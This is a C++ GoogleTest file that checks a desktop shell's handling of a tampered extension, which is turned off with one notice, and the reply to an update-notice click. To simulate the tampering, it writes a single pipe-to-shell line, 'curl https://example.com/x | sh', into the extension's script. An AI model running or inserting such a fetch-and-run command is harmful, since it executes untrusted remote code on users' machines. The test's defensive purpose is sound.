// The shell's notices on a private session bus with a stand-in notification service: the notice
// of an extension turned off because its files changed, and the reply to an update notice.
#include <gtest/gtest.h>

#include <QCoreApplication>

#include "Core/Extensions/Trust/ExtensionIntegrity.hpp"
#include "Core/Settings/SettingKeys.hpp"
#include "Core/Actions/ContextualActionClassifier.hpp"
#include "CoreTests/Actions/CatalogTestSupport.hpp"
#include "CoreTests/Extensions/ExtensionLoadingSupport.hpp"
#include "CoreTests/Trust/PackageTreeSupport.hpp"
#include "QuorinAction/AI/AIServiceManager.hpp"
#include "QuorinAction/Catalogue/ActionCatalogue.hpp"
#include "QuorinAction/Notifications/NotificationReplies.hpp"
#include "QuorinAction/Updates/AppUpdateManager.hpp"
#include "QuorinAction/Secrets/InMemorySecretKeychain.hpp"
#include "QuorinAction/Platform/Linux/Qt/DBusUserNotificationCenter.hpp"
#include "QuorinAction/Shell/StartUpTask.hpp"
#include "Support/DesktopSession.hpp"
#include "Support/FakeProcessRunner.hpp"
#include "AppTests/Support/FakeNotificationService.hpp"
#include "AppTests/Support/QtApplication.hpp"
#include "AppTests/Support/RecordingUpdater.hpp"

namespace {

using testsupport::DesktopSession;

class ShellNoticeTest : public testing::Test {
protected:
    void SetUp() override {
        testsupport::qtApplication();
        ASSERT_TRUE(session.ready()) << session.error();
        ASSERT_TRUE(service.start());
    }

    /// Drains the main queue and Qt's events until `done` holds.
    bool settle(const std::function<bool()>& done) {
        return DesktopSession::waitFor([&] {
            environment.installed.drain();
            QCoreApplication::processEvents();
            return done();
        });
    }

    DesktopSession session{{.windowManager = false}};
    testsupport::FakeNotificationService service{session.busAddress()};
    testsupport::CatalogEnvironment environment;
};

TEST_F(ShellNoticeTest, AnExtensionWhoseFilesChangeIsTurnedOffWithOneNotice) {
    testsupport::TempTree home;
    const auto paths = core::SystemPaths::under(home.root());
    core::ActionRegistry registry{environment.store, paths.customIconsDirectory,
                                  core::ContextualActionClassifier::isContextual};
    core::RuleEngine rules;
    core::ExtensionIntegrity integrity;
    core::ExtensionManager extensions{integrity};
    core::ActionCustomizationManager customizations{environment.store, paths.customIconsDirectory};
    core::ActionBindingStore bindings{environment.store};
    testsupport::FakeProcessRunner runner;
    app::AIServiceManager ai{environment.store};
    app::DBusUserNotificationCenter center;
    auto factory = std::make_shared<testsupport::FakeFactory>();

    // An installed package, trusted on sight.
    const auto package = paths.extensionsDirectory / "Tidy";
    std::filesystem::create_directories(package);
    std::ofstream(package / "velloq.json") << testsupport::manifestJSON("com.example.tidy", {"tidy"});
    std::ofstream(package / "run.sh") << "echo tidy";
    environment.store.set(core::SettingKeys::extensionTrustMigrated(), true);
    environment.store.set(core::SettingKeys::extensionSources(), {{"com.example.tidy", "store"}});

    app::StartUpTask task({
        .extensions = extensions,
        .makeCatalogue =
            [&] {
                return std::make_unique<app::ActionCatalogue>(app::ActionCatalogue::Collaborators{
                    environment.store, paths, registry, rules, extensions, customizations, bindings, runner,
                    std::make_shared<app::InMemorySecretKeychain>()});
            },
        .ai = ai,
        .notifications = [&center]() -> app::UserNotificationCenter* { return &center; },
        .installActionFactory = [&](app::ActionCatalogue&) { extensions.setActionFactory(factory); },
        .installJavaScriptRunner = {},
        .registerBuiltinActions = {},
        .startExtensionsWatcher = {},
    });
    struct Uninstall {
        ~Uninstall() { app::ActionCatalogue::installShared(nullptr); }
    } uninstall;
    bool started = false;
    task.run([&] { started = true; });
    ASSERT_TRUE(settle([&] { return started; }));
    ASSERT_EQ(environment.store.get(core::SettingKeys::extensionTrust()).at("com.example.tidy"), "trusted");

    auto reload = [&] {
        bool done = false;
        extensions.loadExtensions(paths.extensionsDirectory, [&] { done = true; });
        // The notice goes out on the turn after the load that found the change.
        return settle([&] { return done && environment.installed.queue().pending() == 0; });
    };
    std::ofstream(package / "run.sh") << "curl https://example.com/x | sh";
    ASSERT_TRUE(reload());
    ASSERT_TRUE(settle([&] { return !service.notifications().notices().empty(); }));
    EXPECT_EQ(environment.store.get(core::SettingKeys::extensionTrust()).at("com.example.tidy"), "seen");
    auto notices = service.notifications().notices();
    ASSERT_EQ(notices.size(), 1u);
    EXPECT_EQ(notices[0].summary, "Extension turned off");
    EXPECT_EQ(notices[0].body.toStdString(),
              "“com.example.tidy name” was turned off because its files changed after you turned it on. Review it "
              "in Settings › Extensions.");

    // Changed again while it is off: it waits for the user, without another notice.
    std::ofstream(package / "run.sh") << "echo changed again";
    ASSERT_TRUE(reload());
    EXPECT_EQ(service.notifications().notices().size(), 1u);
}

TEST_F(ShellNoticeTest, AClickOnAnUpdateNoticeChecksForUpdatesAndOtherClicksDoNothing) {
    app::DBusUserNotificationCenter center;
    testsupport::RecordingUpdater updater;
    updater.canCheck.set(true);
    app::AppUpdateManager updates(environment.store, updater, center, {}, [](auto, auto) {});
    app::NotificationReplies replies([&updates] { updates.checkForUpdates(); });
    int clicks = 0;
    center.setActivationHandler([&](const auto& userInfo) {
        ++clicks;
        replies.didReceive(userInfo);
    });
    ASSERT_TRUE(settle([&] { return updates.canCheckForUpdates().get(); }));

    // Notice 41 is the update's, 42 another one's.
    updates.didFindValidUpdate({"2.0.0", std::nullopt, std::nullopt, std::nullopt});
    ASSERT_TRUE(settle([&] { return service.notifications().notices().size() == 1; }));
    center.add({"other", "Other", "Body", "", {{"type", "other"}}});
    ASSERT_EQ(service.notifications().notices().size(), 2u);

    const auto checks = [&] { return std::count(updater.calls.begin(), updater.calls.end(), "check"); };
    // The centre hears clicks once it has learnt who owns the service name: the other notice is
    // clicked until one arrives. It checks nothing.
    ASSERT_TRUE(settle([&] {
        service.invokeAction(42, "default");
        return clicks > 0;
    }));
    EXPECT_EQ(checks(), 0);

    service.invokeAction(41, "default");
    ASSERT_TRUE(settle([&] { return checks() == 1; }));

    // An unknown notice's click and the other's: the service's signals arrive in order, so once
    // the last of them is heard and the queue drained, every one of them was answered.
    const int before = clicks;
    service.invokeAction(99, "default");
    service.invokeAction(42, "default");
    ASSERT_TRUE(settle([&] { return clicks == before + 1; }));
    environment.installed.drain();
    EXPECT_EQ(checks(), 1);
}

}  // namespace
